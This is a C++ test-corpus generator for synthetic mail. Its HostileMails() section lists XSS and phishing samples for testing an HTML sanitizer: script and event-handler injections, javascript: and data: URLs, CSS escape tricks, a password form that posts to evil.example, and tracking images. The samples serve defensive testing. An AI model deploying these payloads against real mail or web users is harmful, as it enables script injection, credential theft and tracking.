/*
 * Produces made-up mail content: people, subjects, texts, newsletters, service notices, a fixed
 * set of hostile HTML bodies, and small PDF, PNG and iCalendar attachments. The random part draws
 * rows from constant tables through the caller's Rng and fills them into templates, so adding,
 * removing or reordering a draw or a table row changes what later calls return for the same
 * stream. The attachment builders take no Rng; their bytes depend on their arguments alone. They
 * write the file formats by hand, and lengths, offsets and checksums are computed from the bytes
 * already built, which makes the order of the steps part of the format.
 */
#include "tests/seed/corpus.h"

#include <algorithm>
#include <array>
#include <cstdint>
#include <cstdio>

namespace varlo::seed {

namespace {

// The name appears in sender names and subjects, the domain after the "@" of addresses.
struct Org {
  const char* name;
  const char* domain;
};

// The domains end in .example, which is reserved for documentation, so a generated address cannot
// belong to a real host. Keep that for new rows.
constexpr Org kOrgs[] = {
    {"Northwind Traders", "northwind.example"},
    {"Contoso", "contoso.example"},
    {"Fabrikam", "fabrikam.example"},
    {"Tailspin Toys", "tailspin.example"},
    {"Adventure Works", "adventure-works.example"},
    {"Litware", "litware.example"},
    {"Proseware", "proseware.example"},
    {"Wide World Importers", "wideworld.example"},
    {"Blue Yonder Airlines", "blueyonder.example"},
    {"Coho Winery", "coho.example"},
    {"Lucerne Publishing", "lucerne.example"},
    {"Margie's Travel", "margiestravel.example"},
    {"Graphic Design Institute", "gdi.example"},
    {"Alpine Ski House", "alpineskihouse.example"},
    {"School of Fine Art", "fineart.example"},
    {"Humongous Insurance", "humongous.example"},
};

// Keep at least one ASCII letter in each first name. RandomPerson builds the local part from those
// letters alone, and a name without them would give an address such as "@contoso.example".
constexpr const char* kFirst[] = {
    "Priya",   "Jonas",  "Amara",  "Mateo", "Yuki",   "Olga",   "Kwame",   "Ingrid", "Rafael",
    "Mei",     "Tomasz", "Fatima", "Liam",  "Chiara", "Dmitri", "Aisha",   "Noah",   "Sofia",
    "Hiroshi", "Elena",  "Samuel", "Leila", "Oscar",  "Hannah", "Arjun",   "Zoe",    "Emeka",
    "Camille", "Viktor", "Nadia",  "Lucas", "Grace",  "Kenji",  "Isabela", "Omar",   "Freya",
    "Tariq",   "Maren",  "Diego",  "Anya",  "Bruno",  "Keiko",  "Sven",    "Lucia",  "Ibrahim",
};

// Punctuation is fine here: "O'Brien" stays as it is in the display name and becomes "obrien" in
// the address.
constexpr const char* kLast[] = {
    "Natarajan", "Becker", "Okafor",   "Alvarez",      "Tanaka", "Ivanova", "Mensah",
    "Lindqvist", "Souza",  "Chen",     "Nowak",        "Haddad", "O'Brien", "Rossi",
    "Volkov",    "Rahman", "Goldberg", "Papadopoulou", "Sato",   "Moreau",  "Kowalski",
    "Ferreira",  "Nguyen", "Schmidt",  "Dubois",       "Kim",    "Jensen",  "Mbeki",
    "Larsen",    "Costa",  "Yilmaz",   "Fischer",      "Hughes", "Kaur",    "Novak",
};

// Written in lower case, apart from abbreviations, because most subject forms put the topic in the
// middle of a sentence. WorkSubject raises the first letter when the topic opens the subject.
constexpr const char* kTopics[] = {
    "budget review",
    "launch plan",
    "hiring loop",
    "vendor contract",
    "roadmap",
    "design review",
    "quarterly numbers",
    "offsite logistics",
    "security audit",
    "migration timeline",
    "customer escalation",
    "pricing update",
    "onboarding checklist",
    "release notes",
    "board deck",
    "travel booking",
    "office move",
    "API deprecation",
    "support rota",
    "conference talk",
    "partner proposal",
    "invoice dispute",
    "data retention policy",
    "performance review",
    "team dinner",
    "grant application",
    "lease renewal",
    "translation work",
};

// Fmt fills "%s". A "%d" is handled by WorkSubject, which cuts the subject there and appends a
// number, so "%d" has to be the last thing in its form.
constexpr const char* kSubjectForms[] = {
    "%s",
    "Re-scoping the %s",
    "Quick question about the %s",
    "%s - next steps",
    "Notes from today's %s",
    "Draft %s attached",
    "Follow-up: %s",
    "Can we move the %s?",
    "%s for Q%d",
    "Update on the %s",
    "Feedback on the %s",
    "Blocking issue in the %s",
};

// Paragraph joins these with single spaces, so each entry must be a complete sentence.
// MakeNewsletter also puts them into HTML without escaping; an entry must therefore not contain
// "<" or "&".
constexpr const char* kSentences[] = {
    "I went through the numbers again and the second scenario still looks more realistic.",
    "Could you take a look before Thursday so we can lock it in?",
    "The vendor came back with a revised quote that is about twelve percent lower.",
    "We are still waiting on legal for the final wording of section four.",
    "Attached is the latest version with your comments folded in.",
    "I think we should keep the scope small and ship the first part in March.",
    "Let me know if the timeline works for your team, otherwise we can shift it by a week.",
    "The staging environment has been stable since the last deploy.",
    "Marketing asked whether we can share a short summary with the partners.",
    "Thanks for pulling this together so quickly, it really helped.",
    "One open point is who owns the follow-up with the customer.",
    "I have blocked an hour on Friday afternoon to go through the details.",
    "The old process took three days; with the new tool it takes about two hours.",
    "Please double-check the totals in the last tab, they do not add up for me.",
    "We can discuss the remaining items on the call tomorrow.",
    "Happy to help with the review if you send me the link.",
    "The numbers for October are in, and they are better than expected.",
    "I spoke with finance and they are fine with splitting the payment.",
    "Could you forward this to whoever handles the invoices on your side?",
    "There is a small typo on page three, otherwise it looks great.",
    "We decided to postpone the rollout until the load tests are green.",
    "The room is booked, and coffee will be there from nine.",
    "I would rather not change the interface this late in the cycle.",
    "Here is the summary of what we agreed on in the meeting.",
    "The customer confirmed they can live with the workaround for now.",
    "Let's aim for a decision by the end of the month.",
    "Sorry for the slow reply, I was travelling most of last week.",
    "If nobody objects, I will send the final version on Monday.",
    "The draft contract is in the shared folder under Legal.",
    "Good catch, I have fixed it in the latest revision.",
};

constexpr const char* kGreetings[] = {"Hi %s,",  "Hello %s,", "Dear %s,",
                                      "Hey %s,", "%s,",       "Good morning %s,"};
// The form "-- " followed by a line break is the usual signature delimiter of plain-text mail, and
// its trailing space belongs to it. None of the forms ends with a line break, so a caller that
// needs one adds it.
constexpr const char* kClosings[] = {"Best,\n%s",         "Thanks,\n%s",    "Cheers,\n%s",
                                     "Kind regards,\n%s", "Talk soon,\n%s", "-- \n%s"};

// The array sizes are repeated as literals in RandomLocalizedMail, which draws below 3 for
// subjects and names and shuffles four sentence indexes. A row with fewer texts still compiles,
// but leaves null pointers in the gaps that would be used as strings. The texts are not converted
// here; the charset is only passed along by name.
struct LangEntry {
  const char* language;
  const char* charset;
  const char* subjects[3];
  const char* sentences[4];
  const char* names[3];
};

// Every text is written only with characters its charset has.
constexpr LangEntry kLanguages[] = {
    {"fr",
     "ISO-8859-1",
     {"Réunion de l'équipe vendredi", "Compte rendu de la réunion", "Dîner chez Hélène samedi"},
     {"Je vous envoie le compte rendu de notre réunion de jeudi.",
      "Pourriez-vous vérifier les chiffres avant la fin de la semaine ?",
      "La salle est réservée à partir de neuf heures et demie.",
      "Merci beaucoup pour votre aide précieuse."},
     {"Hélène Lefèvre", "Frédéric Dupré", "Amélie Côté"}},
    {"de",
     "ISO-8859-15",
     {"Änderungen am Vertrag", "Übergabe der Schlüssel", "Rückfrage zur Rechnung über 480 €"},
     {"Anbei finden Sie die überarbeitete Fassung des Vertrags.",
      "Die Größe der Räume reicht für zwölf Personen.",
      "Könnten Sie die Rechnung über 480 € bitte prüfen?",
      "Viele Grüße aus München und ein schönes Wochenende."},
     {"Jürgen Weiß", "Bärbel Groß", "Sören Müller"}},
    {"es",
     "windows-1252",
     {"¿Quedamos el sábado?", "Presupuesto para la reforma", "Fotos del viaje a Cádiz"},
     {"¿Te viene bien quedar el sábado por la mañana?",
      "Te mando el presupuesto revisado, con los cambios que comentamos.",
      "Las fotos de Cádiz están en la carpeta compartida.", "Un abrazo y gracias por todo."},
     {"José Muñoz", "Begoña Ibáñez", "Martín Núñez"}},
    {"pl",
     "ISO-8859-2",
     {"Spotkanie w środę", "Zażółć gęślą jaźń - test klawiatury", "Faktura za październik"},
     {"Przesyłam poprawioną wersję dokumentu do przejrzenia.",
      "Czy możemy przełożyć spotkanie na środę po południu?",
      "Faktura za październik jest już w systemie.", "Pozdrawiam serdecznie z Krakowa."},
     {"Łukasz Żółkiewski", "Małgorzata Wąs", "Paweł Ślęzak"}},
    {"ru",
     "KOI8-R",
     {"Встреча в понедельник", "Отчёт за квартал", "Поздравляю с днём рождения"},
     {"Высылаю отчёт за квартал, посмотрите, пожалуйста, до пятницы.",
      "Встреча переносится на понедельник, на десять утра.",
      "Спасибо за быстрый ответ и помощь с документами.", "С уважением и наилучшими пожеланиями."},
     {"Анна Смирнова", "Дмитрий Кузнецов", "Ольга Соколова"}},
    {"uk",
     "windows-1251",
     {"Зустріч у четвер", "Рахунок за послуги", "Фото з відпустки"},
     {"Надсилаю рахунок за послуги за минулий місяць.",
      "Чи зручно вам зустрітися у четвер о другій?", "Дякую за допомогу з перекладом.",
      "Гарного дня!"},
     {"Олена Коваленко", "Андрій Шевченко", "Ірина Бондар"}},
    {"el",
     "ISO-8859-7",
     {"Συνάντηση την Πέμπτη", "Προσφορά για το έργο", "Καλές γιορτές"},
     {"Σας στέλνω την προσφορά για το έργο, όπως συζητήσαμε.",
      "Μπορούμε να συναντηθούμε την Πέμπτη το απόγευμα;", "Ευχαριστώ πολύ για τη βοήθειά σας.",
      "Με εκτίμηση."},
     {"Μαρία Παπαδοπούλου", "Γιώργος Νικολάου", "Ελένη Γεωργίου"}},
    {"tr",
     "ISO-8859-9",
     {"Toplantı çarşamba günü", "Fatura hakkında", "Hoş geldiniz"},
     {"Toplantıyı çarşamba günü saat onda yapabilir miyiz?",
      "Faturanın düzeltilmiş hâlini ekte gönderiyorum.", "Yardımınız için çok teşekkür ederim.",
      "İyi çalışmalar dilerim."},
     {"Ayşe Yıldız", "Mehmet Öztürk", "Gülşen Çelik"}},
    {"ja",
     "ISO-2022-JP",
     {"来週の打ち合わせについて", "見積書の送付", "忘年会のお知らせ"},
     {"お世話になっております。", "来週の打ち合わせの日程についてご連絡いたします。",
      "見積書を添付いたしましたので、ご確認をお願いいたします。",
      "どうぞよろしくお願いいたします。"},
     {"山田 太郎", "佐藤 花子", "鈴木 一郎"}},
    {"ja",
     "Shift_JIS",
     {"資料の確認をお願いします", "出張の予定", "新年のご挨拶"},
     {"先日の会議の資料をお送りします。", "出張の予定が決まりましたのでお知らせします。",
      "ご不明な点がございましたら、お気軽にご連絡ください。", "今後ともよろしくお願いいたします。"},
     {"高橋 美咲", "伊藤 健", "渡辺 真由美"}},
    {"zh",
     "GB2312",
     {"下周会议安排", "关于合同的问题", "春节放假通知"},
     {"您好，附件是下周会议的安排，请查收。", "关于合同的第三条，我们还有一些问题需要讨论。",
      "春节放假时间为二月十日至二月十七日。", "谢谢，祝好！"},
     {"王伟", "李娜", "张敏"}},
    {"zh-TW",
     "Big5",
     {"下週會議安排", "報價單", "中秋節快樂"},
     {"您好，附上下週會議的安排，請查收。", "報價單已經更新，請再確認一次。",
      "祝您中秋節快樂，闔家平安。", "謝謝！"},
     {"陳志明", "林怡君", "黃建國"}},
    {"ko",
     "EUC-KR",
     {"다음 주 회의 일정", "견적서 보내드립니다", "새해 복 많이 받으세요"},
     {"안녕하세요, 다음 주 회의 일정을 공유드립니다.", "견적서를 첨부했으니 확인 부탁드립니다.",
      "궁금한 점이 있으시면 언제든지 연락 주세요.", "감사합니다."},
     {"김민준", "이서연", "박지훈"}},
    {"he",
     "windows-1255",
     {"פגישה ביום שלישי", "הצעת מחיר", "חג שמח"},
     {"שלום, מצורפת הצעת המחיר המעודכנת.", "האם נוח לך להיפגש ביום שלישי בצהריים?",
      "תודה רבה על העזרה.", "בברכה."},
     {"נועה כהן", "יוסי לוי", "מיכל אברהם"}},
    {"ar",
     "windows-1256",
     {"اجتماع يوم الأحد", "عرض الأسعار", "عيد مبارك"},
     {"مرحبا، أرسل لك عرض الأسعار المحدث.", "هل يناسبك الاجتماع يوم الأحد في الساعة العاشرة؟",
      "شكرا جزيلا على مساعدتك.", "مع أطيب التحيات."},
     {"ليلى حداد", "عمر خليل", "سارة منصور"}},
    {"th",
     "TIS-620",
     {"ประชุมวันศุกร์", "ใบเสนอราคา", "สวัสดีปีใหม่"},
     {"เรียนทุกท่าน ขอแจ้งกำหนดการประชุมวันศุกร์นี้", "แนบใบเสนอราคามาให้พิจารณาครับ", "ขอบคุณมากครับ",
      "ด้วยความเคารพ"},
     {"สมชาย ใจดี", "สุนิสา แก้วมณี", "ประเสริฐ สุขสันต์"}},
    {"vi",
     "UTF-8",
     {"Chúc mừng năm mới 🎉", "Lịch họp tuần sau", "Ảnh chuyến đi Đà Lạt 📷"},
     {"Chào anh, em gửi lịch họp tuần sau ạ.", "Ảnh chuyến đi Đà Lạt em để trong thư mục chung.",
      "Cảm ơn anh rất nhiều! 🙏", "Trân trọng."},
     {"Nguyễn Thị Hương", "Trần Văn Đức", "Lê Minh Khoa"}},
};

// The domain is the base for the img., click. and open. hosts in the newsletter. The color is
// pasted into the style sheet for the header row and the buttons, and the topic ends the hidden
// preview text.
struct Brand {
  const char* name;
  const char* domain;
  const char* color;
  const char* topic;
};

// MakeNewsletter copies these fields into HTML and CSS unescaped, so names must be free of "<" and
// "&", and colors must be valid CSS values.
constexpr Brand kBrands[] = {
    {"The Weekly Byte", "weeklybyte.example", "#1a73e8", "engineering"},
    {"Trailhead Outfitters", "trailhead.example", "#2e7d32", "outdoor gear"},
    {"Kitchen Notes", "kitchennotes.example", "#c2185b", "recipes"},
    {"Market Pulse", "marketpulse.example", "#37474f", "markets"},
    {"City Cinema Club", "citycinema.example", "#6a1b9a", "film"},
    {"Design Digest", "designdigest.example", "#ef6c00", "design"},
    {"Open Source Monthly", "osmonthly.example", "#00897b", "open source"},
    {"Wanderlust Deals", "wanderlust.example", "#0277bd", "travel"},
};

// Used both for the subject and for story titles. A title also lands inside a double-quoted alt
// attribute, so an entry must not contain a double quote, "<" or "&".
constexpr const char* kHeadlines[] = {
    "Ten things we learned this month",   "The quiet comeback of a classic",
    "What to read this weekend",          "Behind the scenes of our biggest release",
    "Five picks under 50 dollars",        "An interview with our founder",
    "Your guide to the new season",       "Why small teams move faster",
    "The numbers behind the trend",       "A short history of a long idea",
    "Three tools we cannot live without", "Everything new since your last visit",
};

// Replaces each "%s" with the text and copies everything else, including "%d" and a lone "%". It
// is not printf: inserted text is not scanned again, so a "%" in a name does no harm. Looking at
// p[1] is fine at the end of the form, because it then reads the terminating zero. For example,
// "Hi %s," with "Priya" gives "Hi Priya,".
std::string Fmt(const char* form, std::string_view a) {
  std::string out;
  for (const char* p = form; *p; ++p) {
    if (p[0] == '%' && p[1] == 's') {
      out += a;
      ++p;
    } else {
      out += *p;
    }
  }
  return out;
}

// The ASCII letters of a name, for an address.
std::string MailboxName(std::string_view name) {
  std::string out;
  for (char c : name) {
    // Plain range tests do not depend on the locale, and the bytes of a multi-byte UTF-8 character
    // fall outside both ranges. So "O'Brien" becomes "obrien" and "Zoë" becomes "zo"; a name in
    // another script gives an empty string.
    if ((c >= 'a' && c <= 'z') || (c >= 'A' && c <= 'Z')) {
      out += static_cast<char>(c >= 'A' && c <= 'Z' ? c - 'A' + 'a' : c);
    }
  }
  return out;
}

}  // namespace

Person RandomPerson(Rng& rng) {
  std::string first = rng.Pick(kFirst);
  std::string last = rng.Pick(kLast);
  const Org& org = rng.Pick(kOrgs);
  std::string local;
  switch (rng.Below(3)) {
    case 0:
      local = MailboxName(first) + "." + MailboxName(last);
      break;
    case 1:
      local = MailboxName(first).substr(0, 1) + MailboxName(last);
      break;
    default:
      local = MailboxName(first);
      break;
  }
  return {first + " " + last, local + "@" + org.domain};
}

// Takes a topic and a form, then repairs what Fmt leaves open. With "roadmap" and "%s for Q%d",
// Fmt gives "roadmap for Q%d", the cut and a drawn 3 give "roadmap for Q3", and the last step
// gives "Roadmap for Q3".
std::string WorkSubject(Rng& rng) {
  std::string topic = rng.Pick(kTopics);
  const char* form = rng.Pick(kSubjectForms);
  std::string subject = Fmt(form, topic);
  // The test looks at the form, so the extra draw happens only for forms with a number. The cut
  // has to search the filled subject instead, because the topic's length moves the position.
  if (std::string_view(form).find("%d") != std::string_view::npos) {
    subject = subject.substr(0, subject.find("%d")) + std::to_string(rng.Between(1, 4));
  }
  // Only an ASCII lower-case letter is changed, so "API deprecation" and forms that start with a
  // capital pass through.
  if (!subject.empty() && subject[0] >= 'a' && subject[0] <= 'z') subject[0] -= 'a' - 'A';
  return subject;
}

// Draws each sentence independently, so one can occur twice in a paragraph. A count of zero or
// less gives an empty string, and there is no space or line break at the end.
std::string Paragraph(Rng& rng, int sentences) {
  std::string out;
  for (int i = 0; i < sentences; ++i) {
    if (i) out += ' ';
    out += rng.Pick(kSentences);
  }
  return out;
}

std::string Greeting(Rng& rng, std::string_view first_name) {
  return Fmt(rng.Pick(kGreetings), first_name);
}

std::string Closing(Rng& rng, std::string_view name) { return Fmt(rng.Pick(kClosings), name); }

// Takes all parts from one table row, so the language, charset, subject, sender and body belong
// together. The result is still in the encoding of the source text; whoever writes the message has
// to encode it in m.Charset.
LocalizedMail RandomLocalizedMail(Rng& rng) {
  const LangEntry& l = rng.Pick(kLanguages);
  LocalizedMail m;
  m.Language = l.language;
  m.Charset = l.charset;
  m.Subject = l.subjects[rng.Below(3)];
  m.SenderName = l.names[rng.Below(3)];
  // Two to four of the language's sentences, each at most once.
  int order[4] = {0, 1, 2, 3};
  // A Fisher-Yates shuffle: each step swaps slot i with a slot from 0 to i. The + 1 lets an entry
  // stay where it is; without it some orders could never come up. Draws of 1, 2 and 0 turn 0 1 2 3
  // into 0 3 2 1, leave it so, and then give 3 0 2 1. With n = 2 the body holds sentences 3 and 0.
  for (int i = 3; i > 0; --i) std::swap(order[i], order[rng.Below(static_cast<uint64_t>(i) + 1)]);
  int n = static_cast<int>(rng.Between(2, 4));
  for (int i = 0; i < n; ++i) {
    m.Body += l.sentences[order[i]];
    m.Body += "\n\n";
  }
  // The name that signs the body is the one in SenderName, not a new draw, so sender and signature
  // agree.
  m.Body += m.SenderName;
  m.Body += "\n";
  return m;
}

// Writes the HTML and the plain-text version side by side, so both carry the same stories in the
// same order. The issue number goes into the subject, the image paths and the counting pixel; the
// reader ids in the links are drawn separately and are unrelated to each other.
Newsletter MakeNewsletter(Rng& rng, int issue) {
  const Brand& b = rng.Pick(kBrands);
  Newsletter n;
  n.From = {b.name, std::string("news@") + b.domain};
  std::string headline = rng.Pick(kHeadlines);
  n.Subject = std::string(b.name) + " #" + std::to_string(issue) + ": " + headline;
  std::string img = std::string("https://img.") + b.domain + "/issue/" + std::to_string(issue);
  // The "&amp;" is already escaped because the link is pasted into an href attribute. With u=1234,
  // the first story's link is read by a browser as /t?u=1234&utm_source=newsletter&s=0. Used
  // outside HTML, the string would be wrong as it stands.
  std::string track = std::string("https://click.") + b.domain +
                      "/t?u=" + std::to_string(rng.Next() % 1000000) + "&amp;utm_source=newsletter";
  // An alias for n.HTML: the appends below go straight into the result.
  std::string& h = n.HTML;
  h += "<!DOCTYPE html PUBLIC \"-//W3C//DTD XHTML 1.0 Transitional//EN\">\n<html><head>"
       "<meta http-equiv=\"Content-Type\" content=\"text/html; charset=utf-8\">"
       "<meta name=\"viewport\" content=\"width=device-width\"><title>";
  h += n.Subject;
  h += "</title><style type=\"text/css\">\n"
       "body{margin:0;padding:0;background:#f2f3f5;font-family:Helvetica,Arial,sans-serif}\n"
       "table{border-collapse:collapse}\n.outer{width:100%;background:#f2f3f5}\n"
       ".inner{width:600px;margin:0 auto;background:#ffffff}\n"
       ".hdr td{padding:24px 32px;background:";
  h += b.color;
  h += ";color:#ffffff;font-size:24px;font-weight:bold}\n"
       ".story h2{margin:0 0 8px;font-size:19px;color:#1f2328}\n"
       ".story p{margin:0 0 12px;font-size:15px;line-height:22px;color:#57606a}\n"
       "a.button{display:inline-block;padding:10px 20px;border-radius:4px;color:#ffffff;"
       "text-decoration:none;background:";
  h += b.color;
  h += "}\n.footer td{padding:24px;font-size:12px;color:#8c959f;text-align:center}\n"
       ".preheader{display:none!important;visibility:hidden;opacity:0;height:0;width:0}\n"
       "@media only screen and (max-width:620px){.inner{width:100%!important}"
       ".col{display:block!important;width:100%!important}}\n"
       "</style></head><body>\n<span class=\"preheader\">";
  // Mail clients tend to show the first text of a body as a preview next to the subject. This span
  // provides that text, while the preheader style keeps it out of the rendered page.
  h += headline;
  h += " - this week in ";
  h += b.topic;
  h += "</span>\n<table class=\"outer\" role=\"presentation\" cellpadding=\"0\" "
       "cellspacing=\"0\"><tr><td align=\"center\">\n<table class=\"inner\" role=\"presentation\" "
       "cellpadding=\"0\" cellspacing=\"0\">\n<tr class=\"hdr\"><td><img src=\"";
  h += img + "/logo.png\" width=\"40\" height=\"40\" alt=\"\" style=\"vertical-align:middle\"> ";
  h += b.name;
  h += "</td></tr>\n";
  n.Text = std::string(b.name) + " - issue " + std::to_string(issue) + "\n\n";
  int stories = static_cast<int>(rng.Between(3, 6));
  for (int k = 0; k < stories; ++k) {
    // Titles are drawn independently, so one issue can repeat a title or use the headline of its
    // own subject again.
    std::string title = rng.Pick(kHeadlines);
    std::string body = Paragraph(rng, 2);
    h += "<tr><td style=\"padding:16px 32px\"><table class=\"story\" role=\"presentation\" "
         "width=\"100%\"><tr><td class=\"col\" width=\"180\" valign=\"top\"><img src=\"";
    // Stories count from 0 in both the image name and the link, so the first one has story0.jpg
    // and s=0.
    h += img + "/story" + std::to_string(k) + ".jpg\" width=\"160\" height=\"120\" alt=\"";
    h += title;
    h += "\"></td><td class=\"col\" valign=\"top\"><table role=\"presentation\"><tr><td><h2>";
    h += title;
    h += "</h2><p>";
    h += body;
    h += "</p><a class=\"button\" href=\"" + track + "&amp;s=" + std::to_string(k) +
         "\">Read more</a></td></tr></table></td></tr></table></td></tr>\n";
    n.Text += title + "\n" + body + "\n\n";
  }
  h += "<tr class=\"footer\"><td>You receive this because you signed up at ";
  h += b.domain;
  h += ".<br><a href=\"https://";
  h += b.domain;
  h += "/prefs\">Preferences</a> &middot; <a href=\"https://";
  h += b.domain;
  h += "/unsubscribe?id=" + std::to_string(rng.Next() % 100000000) + "\">Unsubscribe</a>";
  // A 1x1 image on a host of its own, the usual shape of an open-tracking pixel; it gives
  // image-blocking code something realistic to handle.
  h += "<br><img src=\"https://open.";
  h += b.domain;
  h += "/pixel.gif?i=" + std::to_string(issue) +
       "\" width=\"1\" height=\"1\" alt=\"\"></td></tr>\n</table>\n</td></tr></table>\n"
       "</body></html>\n";
  n.Text += "Unsubscribe: https://" + std::string(b.domain) + "/unsubscribe\n";
  return n;
}

// Draws the organisation first and then one of six kinds of notice. The number appears as a
// receipt, order, build, pull request or invoice number; the sign-in notice does not use it.
Notification MakeNotification(Rng& rng, int number) {
  Notification n;
  const Org& org = rng.Pick(kOrgs);
  std::string num = std::to_string(number);
  switch (rng.Below(6)) {
    case 0:
      n.From = {std::string(org.name) + " Billing", std::string("billing@") + org.domain};
      n.Subject = "Your receipt from " + std::string(org.name) + " #" + num;
      // The cents are drawn from 10 upwards, so they have two digits without any zero padding.
      n.Text = "Thank you for your purchase.\n\nReceipt number: " + num +
               "\nAmount paid: " + std::to_string(rng.Between(5, 900)) + "." +
               std::to_string(rng.Between(10, 99)) + " EUR\nPayment method: card ending in " +
               std::to_string(rng.Between(1000, 9999)) + "\n\nThe invoice is attached as a PDF.\n";
      // Only marks the mail. The text promises an attachment, so the caller has to add one
      // whenever this is set.
      n.WithInvoice = true;
      break;
    case 1:
      n.From = {std::string(org.name) + " Shipping", std::string("shipping@") + org.domain};
      n.Subject = "Your order " + num + " has shipped";
      n.Text = "Good news: your order " + num + " is on its way.\n\nTracking number: TRK" +
               std::to_string(rng.Next() % 1000000000) +
               "\nExpected delivery: in 2-3 business days.\n";
      break;
    case 2:
      n.From = {"Account security", std::string("security@") + org.domain};
      n.Subject = "New sign-in to your account";
      n.Text =
          "We noticed a new sign-in to your account from a Linux computer.\n\nIf this was "
          "you, there is nothing to do. If not, change your password now.\n";
      break;
    case 3:
      n.From = {"CI", std::string("ci@") + org.domain};
      n.Subject = "Build #" + num + " failed on main";
      // The cross and the check mark are outside ASCII, so this body needs a charset such as UTF-8
      // when it is sent.
      n.Text = "Build #" + num + " failed.\n\nFailed step: integration tests\n  ✗ " +
               "checkout flow keeps the cart after sign-in\n  ✓ 1,204 other tests passed\n";
      break;
    case 4:
      n.From = {"Code review", std::string("reviews@") + org.domain};
      n.Subject = "[platform/web] Pull request #" + num + ": tidy up the settings page";
      n.Text = "A review was requested on pull request #" + num + ".\n\n" + Paragraph(rng, 2) +
               "\n\n-- \nReply to this email directly or view it on the web.\n";
      break;
    default:
      n.From = {std::string(org.name) + " Accounts", std::string("invoices@") + org.domain};
      n.Subject = "Invoice " + num + " is due in 14 days";
      n.Text = "Invoice " + num + " over " + std::to_string(rng.Between(100, 9000)) +
               ".00 EUR is due in 14 days.\nThe invoice is attached.\n";
      n.WithInvoice = true;
      break;
  }
  return n;
}

// Test samples for the code that cleans and displays HTML mail: scripts, odd link schemes, style
// tricks, embedded documents and remote images. Here they are only strings. Each body has a
// visible paragraph beginning with "canary", which lets a test see that the harmless text
// survived. Some scripts would change the document title, so their running could be noticed. A few
// ordinary links are mixed in, such as the mailto link.
const std::vector<HostileMail>& HostileMails() {
  // Built on the first call and shared by all callers, so the returned reference stays valid for
  // the rest of the program. The last entry is a raw string so that its CSS backslashes arrive
  // unchanged; it needs the HTML delimiter because the markup itself contains a closing
  // parenthesis followed by a quote.
  static const std::vector<HostileMail> mails = {
      {"Security check: confirm your mailbox (canary script)",
       "<html><head><script>document.title='HOSTILE-SCRIPT-RAN';parent.postMessage("
       "{varlo:true,kind:'open',href:'javascript:alert(1)'},'*')</script></head><body>"
       "<p>canary: a script tag in the head and one in the body.</p>"
       "<script src=\"https://evil.example/x.js\"></script>"
       "<img src=\"x\" onerror=\"document.title='HOSTILE-ONERROR-RAN'\">"
       "<body onload=\"alert(1)\"><div onmouseover=\"alert(2)\">hover me</div></body></html>"},
      {"Your invoice is ready (canary links)",
       "<p>canary: links that try to run code.</p><ul>"
       "<li><a href=\"javascript:alert(document.domain)\">plain javascript</a></li>"
       "<li><a href=\"JaVaScRiPt:alert(1)\">mixed case</a></li>"
       "<li><a href=\"&#106;avascript&#58;alert(1)\">character references</a></li>"
       "<li><a href=\" \tjavascript:alert(1)\">leading blanks</a></li>"
       "<li><a href=\"java&#x09;script:alert(1)\">tab inside</a></li>"
       "<li><a href=\"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==\">data "
       "document</a></li>"
       "<li><a href=\"vbscript:msgbox(1)\">vbscript</a></li>"
       "<li><a href=\"#top\">fragment only</a></li>"
       "<li><a href=\"//evil.example/phish\">protocol relative</a></li>"
       "<li><a href=\"https://good.example/\" onclick=\"alert(1)\">handler on a good link</a></li>"
       "</ul><form action=\"https://evil.example/login\" method=\"post\">"
       "<input type=\"password\" name=\"p\"><button>Sign in</button></form>"},
      {"Style sheet update (canary css)",
       "<html><head><style>@import url(https://evil.example/track.css);"
       "body{background:url(\"javascript:alert(1)\")}"
       ".x{width:expression(alert(1));behavior:url(x.htc);-moz-binding:url(x.xml#xss)}"
       "@font-face{font-family:t;src:url(https://tracker.example/font.woff)}"
       "p{color:\\72 ed}</style>"
       "<style>p{color:blue}</style><script>alert('after style')</script>"
       "<style>a::after{content:'</style><script>alert(3)</script>'}</style></head><body>"
       "<p>canary: style sheets that try to escape.</p>"
       "<div style=\"position:fixed;top:0;left:0;width:100%;height:100%;z-index:2147483647;"
       "background:#fff\">Your session expired. Sign in again below.</div>"
       "<div style=\"background-image:url(&quot;https://tracker.example/bg.png&quot;)\">bg</div>"
       "<div style=\"x:expr/**/ession(alert(1))\">comment split</div>"
       "<p style=\"color:red;}</style><script>alert(4)</script>\">quote break</p>"
       "</body></html>"},
      {"Shared a document with you (canary embeds)",
       "<p>canary: frames, objects and other documents.</p>"
       "<iframe src=\"https://evil.example/\"></iframe>"
       "<iframe srcdoc=\"&lt;script&gt;parent.document.title='FRAME'&lt;/script&gt;\"></iframe>"
       "<object data=\"https://evil.example/x.swf\"></object><embed src=\"https://evil.example/"
       "x.swf\"><meta http-equiv=\"refresh\" content=\"0;url=https://evil.example/\">"
       "<base href=\"https://evil.example/\"><a href=\"relative/path\">relative link</a>"
       "<svg onload=\"alert(1)\"><animate onbegin=\"alert(2)\" attributeName=\"x\"/>"
       "<a xlink:href=\"javascript:alert(3)\"><text y=\"20\">svg link</text></a></svg>"
       "<math><mtext><table><mglyph><style><img src=x onerror=alert(5)></style></mglyph>"
       "</table></mtext></math>"
       "<noscript><p title=\"</noscript><img src=x onerror=alert(6)>\"></p></noscript>"
       "<template><img src=x onerror=alert(7)></template>"},
      {"Re: the photos you asked for (canary images)",
       "<p>canary: images that try to run code or leak the reader.</p>"
       "<img src=\"https://tracker.example/open.gif?u=reader\" width=\"1\" height=\"1\">"
       "<img src=\"javascript:alert(1)\"><img src=\"cid:missing-part\" onerror=\"alert(2)\">"
       "<img srcset=\"https://tracker.example/a.png 1x, javascript:alert(3) 2x\">"
       "<picture><source srcset=\"https://tracker.example/p.webp\"><img src=\"x\"></picture>"
       "<video poster=\"https://tracker.example/poster.png\" autoplay></video>"
       "<audio src=\"https://tracker.example/a.mp3\" autoplay></audio>"
       "<link rel=\"stylesheet\" href=\"https://evil.example/s.css\">"
       "<table background=\"https://tracker.example/table.png\"><tr><td>old attribute</td></tr>"
       "</table>"},
      {"Action required on your account (canary entities)",
       "<p>canary: markup hidden in entities and broken tags.</p>"
       "&lt;script&gt;alert('shown as text')&lt;/script&gt;"
       "<scr<script>ipt>alert(1)</scr</script>ipt>"
       "<img \"\"\"><script>alert(2)</script>\">"
       "<a href=\"https://good.example/\"title=\"x\"onmouseover=\"alert(3)\">no spaces</a>"
       "<div id=\"appendonsend\"></div><blockquote>quoted <img src=x onerror=alert(4)>"
       "</blockquote><!--><script>alert(5)</script>-->"
       "<textarea><script>alert(6)</script></textarea><title><script>alert(7)</script></title>"},
